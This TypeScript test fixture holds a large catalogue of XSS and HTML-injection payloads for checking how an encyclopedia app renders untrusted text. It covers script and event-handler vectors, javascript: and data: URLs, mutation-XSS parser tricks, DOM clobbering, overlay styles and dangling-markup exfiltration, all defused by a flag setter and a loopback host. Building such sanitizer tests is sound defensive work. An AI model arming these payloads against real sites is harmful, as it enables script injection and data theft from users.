// Hostile inputs for the places where the encyclopedia's text reaches the page. In each, `$F` stands for
// a statement that sets a flag of its own on the top window and `$U` for an address on a foreign host
// (loopback, on a port Chromium never connects to), so a payload that runs or navigates leaves a trace
// and still nothing leaves the machine.

export interface Payload {
  name: string;
  html: string;
}

/** A payload made ready for one injection point: its flag name and its text. */
export interface Armed {
  name: string;
  flag: string;
  text: string;
}

/** The host that stands for "anywhere else": no request may ever reach it. */
export const FOREIGN_ORIGIN = 'http://127.0.0.77:9';

const markup: Payload[] = [
  // Script elements.
  { name: 'script', html: '<script>$F</script>' },
  { name: 'module script', html: '<script type="module">$F</script>' },
  { name: 'script with data src', html: '<script src="data:text/javascript,$F"></script>' },
  { name: 'script with foreign src', html: '<script src="$U/s.js"></script>' },
  { name: 'split script tag', html: '<scr<script>ipt>$F</scr</script>ipt>' },
  { name: 'svg script', html: '<svg><script>$F</script></svg>' },
  { name: 'svg script href', html: '<svg><script href="data:text/javascript,$F"></script></svg>' },
  { name: 'mathml script', html: '<math><mtext><script>$F</script></mtext></math>' },

  // Event-handler attributes on many kinds of element.
  { name: 'img onerror', html: '<img src="x" onerror="$F">' },
  { name: 'IMG ONERROR in capitals', html: '<IMG SRC="x" ONERROR="$F">' },
  { name: 'body onload', html: '<body onload="$F">' },
  { name: 'svg onload', html: '<svg onload="$F"><rect width="1" height="1"/></svg>' },
  { name: 'details ontoggle', html: '<details open ontoggle="$F"><summary>s</summary>d</details>' },
  { name: 'video onerror', html: '<video src="x" onerror="$F"></video>' },
  { name: 'audio onerror', html: '<audio src="x" onerror="$F"></audio>' },
  { name: 'source onerror', html: '<video><source src="x" onerror="$F"></video>' },
  { name: 'input onfocus autofocus', html: '<input onfocus="$F" autofocus>' },
  { name: 'select onfocus autofocus', html: '<select onfocus="$F" autofocus><option>a</option></select>' },
  { name: 'textarea onfocus autofocus', html: '<textarea onfocus="$F" autofocus></textarea>' },
  { name: 'editable onfocus', html: '<p contenteditable autofocus tabindex="0" onfocus="$F">edit</p>' },
  { name: 'marquee onstart', html: '<marquee onstart="$F">m</marquee>' },
  { name: 'svg animate onbegin', html: '<svg><animate onbegin="$F" attributeName="x" dur="1s"/></svg>' },
  { name: 'svg set onbegin', html: '<svg><set onbegin="$F" attributeName="x" to="1"/></svg>' },
  { name: 'svg image onerror', html: '<svg><image href="x" onerror="$F"/></svg>' },
  { name: 'foreignObject img', html: '<svg><foreignObject><img src="x" onerror="$F"></foreignObject></svg>' },
  { name: 'div onclick', html: '<div onclick="$F" onmouseover="$F">click me</div>' },
  { name: 'iframe onload', html: '<iframe onload="$F"></iframe>' },
  { name: 'style onload', html: '<style onload="$F"></style>' },
  {
    name: 'picture source onerror',
    html: '<picture><source srcset="x"><img src="x" onerror="$F"></picture>',
  },
  { name: 'mathml onclick', html: '<math onclick="$F"><mi>x</mi></math>' },

  // javascript: and data: addresses.
  { name: 'javascript href', html: '<a href="javascript:$F">link</a>' },
  { name: 'javascript href with tab', html: '<a href=" jav&#x09;ascript:$F">tabbed</a>' },
  { name: 'data html href', html: '<a href="data:text/html,&lt;script&gt;$F&lt;/script&gt;">data</a>' },
  {
    name: 'area javascript',
    html: '<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:$F"></map>',
  },
  { name: 'iframe javascript src', html: '<iframe src="javascript:$F"></iframe>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="&lt;script&gt;$F&lt;/script&gt;"></iframe>' },
  {
    name: 'object data html',
    html: '<object data="data:text/html,&lt;script&gt;$F&lt;/script&gt;"></object>',
  },
  { name: 'embed javascript', html: '<embed src="javascript:$F">' },
  {
    name: 'svg xlink javascript',
    html: '<svg><a xlink:href="javascript:$F"><text x="5" y="15">svg link</text></a></svg>',
  },
  {
    name: 'svg animate href',
    html: '<svg><a><animate attributeName="href" values="javascript:$F"/><text x="5" y="15">anim</text></a></svg>',
  },
  {
    name: 'svg set href',
    html: '<svg><a><set attributeName="href" to="javascript:$F"/><text x="5" y="15">set</text></a></svg>',
  },
  {
    name: 'svg use data',
    html: '<svg><use href="data:image/svg+xml,&lt;svg id=&quot;a&quot; xmlns=&quot;http://www.w3.org/2000/svg&quot;&gt;&lt;image href=&quot;x&quot; onerror=&quot;$F&quot;/&gt;&lt;/svg&gt;#a"/></svg>',
  },
  {
    name: 'mathml xlink javascript',
    html: '<math><maction actiontype="statusline" xlink:href="javascript:$F">m</maction></math>',
  },
  { name: 'mathml href javascript', html: '<math href="javascript:$F"><mi>y</mi></math>' },
  { name: 'form javascript action', html: '<form action="javascript:$F"><button>go</button></form>' },
  { name: 'button formaction', html: '<form><button formaction="javascript:$F">go</button></form>' },
  { name: 'input image formaction', html: '<input type="image" src="x" formaction="javascript:$F">' },

  // Navigation and loading from elsewhere.
  { name: 'base href', html: '<base href="$U/">' },
  { name: 'meta refresh away', html: '<meta http-equiv="refresh" content="0;url=$U/refresh">' },
  { name: 'meta refresh javascript', html: '<meta http-equiv="refresh" content="0;url=javascript:$F">' },
  {
    name: 'form post away',
    html: '<form action="$U/post" method="post"><input type="submit" value="send"></form>',
  },
  { name: 'svg link away', html: '<svg><a href="$U/svg"><text x="5" y="15">away</text></a></svg>' },
  { name: 'svg xlink away', html: '<svg><a xlink:href="$U/xlink"><text x="5" y="15">away</text></a></svg>' },
  { name: 'link opens a popup', html: '<a href="$U/popup" target="_blank" rel="opener">popup</a>' },
  { name: 'iframe away', html: '<iframe src="$U/frame"></iframe>' },
  { name: 'object away', html: '<object data="$U/object"></object>' },
  { name: 'embed away', html: '<embed src="$U/embed">' },
  { name: 'link stylesheet', html: '<link rel="stylesheet" href="$U/s.css" onload="$F">' },
  { name: 'link prefetch', html: '<link rel="prefetch" href="$U/prefetch">' },
  { name: 'ping', html: '<a ping="$U/ping">ping</a>' },
  { name: 'portal', html: '<portal src="$U/portal"></portal>' },

  // Style tricks.
  {
    name: 'fixed overlay',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,.4)">overlay</div>',
  },
  {
    name: 'fake bar',
    html: '<nav class="bottombar bar-button" style="position:fixed;left:0;right:0;bottom:0;height:140px;z-index:2147483647;background:red">bar</nav>',
  },
  {
    name: 'huge negative margin',
    html: '<div style="margin-top:-3000px;height:9000px;width:9000px;background:navy">tall</div>',
  },
  { name: 'style import', html: '<style>@import "$U/import.css";</style>' },
  { name: 'style hides the app', html: '<style>body,.bottombar{display:none!important}</style>' },
  { name: 'svg style import', html: '<svg><style>@import url($U/svg.css);</style></svg>' },
  { name: 'background javascript', html: '<div style="background:url(javascript:$F)">bg</div>' },
  {
    name: 'expression and behavior',
    html: '<div style="width:expression($F);behavior:url($U/b.htc)">ie</div>',
  },
  { name: 'popover in the top layer', html: '<div popover="manual" style="inset:0">top layer</div>' },

  // Markup that changes meaning when parsed again.
  { name: 'noscript title', html: '<noscript><p title="</noscript><img src=x onerror=$F>"></noscript>' },
  { name: 'svg p style', html: '<svg></p><style><a id="</style><img src=1 onerror=$F>">' },
  {
    name: 'mglyph style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=$F></style></mglyph></table></mtext></math>',
  },
  {
    name: 'nested forms',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$F>',
  },
  { name: 'svg title style', html: '<svg><title><style><img src=x onerror=$F></style></title></svg>' },
  { name: 'textarea title', html: '<textarea><img title="</textarea><img src=x onerror=$F>"></textarea>' },
  { name: 'template', html: '<template><img src=x onerror=$F><script>$F</script></template>' },
  { name: 'xmp', html: '<xmp><img title="</xmp><img src=x onerror=$F>"></xmp>' },
  { name: 'noembed', html: '<noembed><img title="</noembed><img src=x onerror=$F>"></noembed>' },
  { name: 'iframe text', html: '<iframe><img title="</iframe><img src=x onerror=$F>"></iframe>' },
  { name: 'stray end p', html: '<p>a</p></p><svg></p><style><img src=x onerror=$F></style>' },
  { name: 'comment bang', html: '<!-- --!><img src=x onerror=$F> -->' },
  { name: 'short comment', html: '<!--><img src=x onerror=$F>-->' },
  { name: 'cdata in svg', html: '<svg><![CDATA[><img src=x onerror=$F>]]></svg>' },
  {
    name: 'annotation-xml',
    html: '<math><annotation-xml encoding="text/html"><style><img src=x onerror=$F></style></annotation-xml></math>',
  },
  { name: 'attribute closes the comment', html: '<a title="--&gt;&lt;img src=x onerror=$F&gt;"></a>' },

  // DOM clobbering of the app's regions and of document properties.
  {
    name: 'clobber regions',
    html: '<div id="div_text">t</div><a id="btnNext">n</a><span id="topimg"></span>',
  },
  {
    name: 'clobber document',
    html: '<img name="cookie"><form name="getElementById"></form><img name="body">',
  },
  { name: 'clobber the fav button', html: '<a id="favButton" name="favButton">fav</a>' },
  { name: 'app widget classes', html: '<div class="ombrix-collapsible"><h2>w</h2><div>widget</div></div>' },

  // Dangling markup: unclosed attributes that would carry the rest of the page elsewhere. Last, so
  // in one joined fragment they swallow nothing that still had to be tried.
  { name: 'dangling video poster', html: '<video poster="$U/dangle?' },
  {
    name: 'dangling background',
    html: '<table background="$U/table?"><tr><td>t</td></tr></table><div style="background:url(\'$U/dangle?',
  },
];

// Section titles also go through the title decoder first, so escaped markup is worth a try too.
const titleOnly: Payload[] = [
  { name: 'escaped img', html: '%3Cimg%20src%3Dx%20onerror%3D$F%3E' },
  { name: 'escaped script', html: '%3Cscript%3E$F%3C%2Fscript%3E' },
  { name: 'heading breaks out', html: '</h2></div></div><img src=x onerror=$F><div>' },
];

// File names as the image list gives them; each must not name a drawing (.svg) or an icon.
const fileNames: Payload[] = [
  { name: 'file img', html: '"><img src=x onerror=$F>.jpg' },
  { name: 'file script', html: '<script>$F</script>.png' },
  { name: 'file quote', html: "x' onerror='$F' y='.jpg" },
  { name: 'file escaped', html: '%3Cimg%20src%3Dx%20onerror%3D$F%3E.jpg' },
  {
    name: 'file caption breakout',
    html: '</figcaption></figure></div><iframe srcdoc="&lt;script&gt;$F&lt;/script&gt;">.jpg',
  },
];

// The title member of the replies; the app shows the title it asked for, but one never knows.
const pageTitles: Payload[] = [
  { name: 'title img', html: '<img src=x onerror=$F>' },
  { name: 'title closes the heading', html: '</h3><svg onload=$F>' },
  { name: 'title attribute breakout', html: '" autofocus onfocus="$F' },
];

// Picture addresses (with a hostile caption on each) as the image info gives them.
const pictureAddresses: Payload[] = [
  { name: 'address javascript', html: 'javascript:$F' },
  { name: 'address closes the attribute', html: 'x" onerror="$F' },
  { name: 'address single quote', html: "x' onerror='$F" },
  {
    name: 'address svg data',
    html: 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="$F"/>',
  },
  { name: 'address html data', html: 'data:text/html,<script>$F</script>' },
  { name: 'address foreign', html: '$U/pixel.png' },
  { name: 'address breaks out', html: '"><script>$F</script><img src="x' },
];

const slug = (text: string): string => text.replace(/[^a-z0-9]+/gi, '_');

/** Fills in the flag statement and the foreign address for one injection point. */
export function arm(point: string, list: readonly Payload[]): Armed[] {
  return list.map((p, i) => {
    const flag = `__hostile_${slug(point)}_${i}`;
    const away = `${FOREIGN_ORIGIN}/${slug(point)}-${i}`;
    return {
      name: `${point}: ${p.name}`,
      flag,
      text: p.html.split('$F').join(`top.${flag}=1`).split('$U').join(away),
    };
  });
}

export const corpus = { markup, titleOnly, fileNames, pageTitles, pictureAddresses };
